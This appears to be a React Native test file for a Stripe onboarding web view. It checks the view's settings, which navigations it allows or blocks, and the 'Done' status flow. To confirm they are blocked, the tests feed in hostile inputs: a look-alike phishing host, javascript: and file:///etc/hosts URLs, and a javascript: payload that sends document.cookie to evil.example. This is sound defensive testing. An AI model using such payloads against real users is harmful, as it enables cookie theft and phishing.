import AsyncStorage from '@react-native-async-storage/async-storage';
import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import { Linking } from 'react-native';

import { Routes } from '@/navigation/routes';
import { stripeSignUpUrl } from '@/state/config';
import { fakeBackend, type FakeBackend } from '@/test/fakeBackend';
import { currentRoute, openScreen } from '@/test/render';
import StripeWebViewScreen from '.';

const saved = {
  _id: 'u1',
  email: 'ann@example.com',
  stripeId: 'acct_local_1',
  chargesEnabled: false,
};
const ready = { ...saved, chargesEnabled: true, name: 'Ann' };
const onboarding = 'https://connect.stripe.com/setup/e/acct_local_1/abc';
const data = { url: onboarding, total: 12.5 };

let backend: FakeBackend;
beforeEach(async () => {
  await AsyncStorage.clear();
  await AsyncStorage.setItem('UserData', JSON.stringify(saved));
  backend = fakeBackend();
});
afterEach(() => backend.restore());

const open = (params?: object) =>
  openScreen(StripeWebViewScreen, { route: Routes.StripeWebViewScreen, params });
const page = () => screen.getByTestId('onboarding-page').props;
const savedUser = async () => JSON.parse((await AsyncStorage.getItem('UserData')) ?? 'null');

describe('Stripe onboarding web view', () => {
  it('shows the onboarding address in a web view with its settings', async () => {
    await open({ data });
    expect(page()).toMatchObject({
      source: { uri: onboarding },
      javaScriptEnabled: true,
      scalesPageToFit: true,
      startInLoadingState: true,
      mediaPlaybackRequiresUserAction: false,
      allowsInlineMediaPlayback: true,
      bounces: true,
      originWhitelist: ['*'],
    });
    expect(screen.getByText('Done')).toBeTruthy();
    expect(screen.getByLabelText('Back')).toBeTruthy();
  });

  it.each([
    ['the page moving on to another of the provider', { url: 'https://connect.stripe.com/next', isTopFrame: true }, true, false],
    ['the page moving to the app backend (the stand-in page)', { url: 'http://localhost:3000/dev/stripe/onboarding/t', isTopFrame: true }, true, false],
    ['the page moving to another site', { url: 'https://evil.example/login', isTopFrame: true }, false, true],
    ['a look-alike host', { url: 'https://connect.stripe.com.evil.example/', isTopFrame: true }, false, true],
    ['a script address', { url: 'javascript:alert(1)', isTopFrame: true }, false, false],
    ['an app intent', { url: 'intent://scan/#Intent;end', isTopFrame: true }, false, false],
    ['a file', { url: 'file:///etc/hosts', isTopFrame: true }, false, false],
    ['plain http of the provider', { url: 'http://connect.stripe.com/next', isTopFrame: true }, false, true],
    ['a blank frame inside the page', { url: 'about:blank', isTopFrame: false }, true, false],
    ["a frame of the provider's page from another https host", { url: 'https://m.stripe.network/inner', isTopFrame: false }, true, false],
  ])('decides on %s', async (_case, request, allowed, outside) => {
    const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    await open({ data });
    expect(page().onShouldStartLoadWithRequest(request)).toBe(allowed);
    // a page of elsewhere goes to the phone's browser; what is no web page goes nowhere
    expect(openURL.mock.calls).toEqual(outside ? [[request.url]] : []);
    openURL.mockRestore();
  });

  it("loads the provider's public sign-up page when opened without data", async () => {
    await open();
    expect(page().source).toEqual({ uri: stripeSignUpUrl });
    expect(stripeSignUpUrl).toMatch(/^https:\/\//);
  });

  it('loads no page in place of a missing onboarding address', async () => {
    await open({ data: { total: 3 } });
    expect(screen.queryByTestId('onboarding-page')).toBeNull();
    expect(screen.getByText('This page cannot be opened in the app.')).toBeTruthy();
  });

  it('loads nothing from an address that is not a web page', async () => {
    await open({
      data: { url: 'javascript:fetch("https://evil.example/?"+document.cookie)', total: 3 },
    });
    expect(screen.queryByTestId('onboarding-page')).toBeNull();
    expect(screen.getByText('This page cannot be opened in the app.')).toBeTruthy();
  });

  it('"Done" with onboarding complete saves the answered member and opens the withdraw screen with the same data', async () => {
    backend.on('POST', '/appbackend/stripe/status', {
      status: 200,
      data: { success: 200, statusCode: 200, user: ready },
    });
    const { navRef } = await open({ data });
    fireEvent.press(screen.getByText('Done'));
    await waitFor(() => expect(currentRoute(navRef).name).toBe(Routes.StripePaymentScreen));
    expect(currentRoute(navRef).params).toEqual({ data });
    expect(backend.requests.map((r) => [r.method, r.path, r.body])).toEqual([
      ['POST', '/appbackend/stripe/status', { _id: 'u1', stripeId: 'acct_local_1' }],
    ]);
    expect(Object.keys(backend.requests[0]!.body as object)).toEqual(['_id', 'stripeId']);
    expect(await savedUser()).toEqual(ready);
  });

  it.each([
    [
      'onboarding is not complete',
      { status: 409, data: { statusCode: 409, message: 'Stripe onboarding is not complete' } },
    ],
    ['the answer lacks success 200', { status: 200, data: { success: 404 } }],
    ['the request fails', { network: true } as const],
  ])(
    '"Done" when %s: asks to finish, leaves the page and the saved member as they were',
    async (_case, answer) => {
      backend.on('POST', '/appbackend/stripe/status', answer);
      const { navRef } = await open({ data });
      fireEvent.press(screen.getByText('Done'));
      expect(await screen.findByText('Please finish complete registration process')).toBeTruthy();
      expect(currentRoute(navRef).name).toBe(Routes.StripeWebViewScreen);
      expect(page().source).toEqual({ uri: onboarding });
      expect(await savedUser()).toEqual(saved);
      // no busy state: each press asks again
      fireEvent.press(screen.getByText('Done'));
      await waitFor(() => expect(backend.requests).toHaveLength(2));
    },
  );

  it('"Done" after opening without data hands the withdraw screen no balance', async () => {
    backend.on('POST', '/appbackend/stripe/status', {
      status: 200,
      data: { success: 200, user: ready },
    });
    const { navRef } = await open();
    await act(async () => fireEvent.press(screen.getByText('Done')));
    await waitFor(() => expect(currentRoute(navRef).name).toBe(Routes.StripePaymentScreen));
    expect(currentRoute(navRef).params).toEqual({ data: undefined });
  });
});
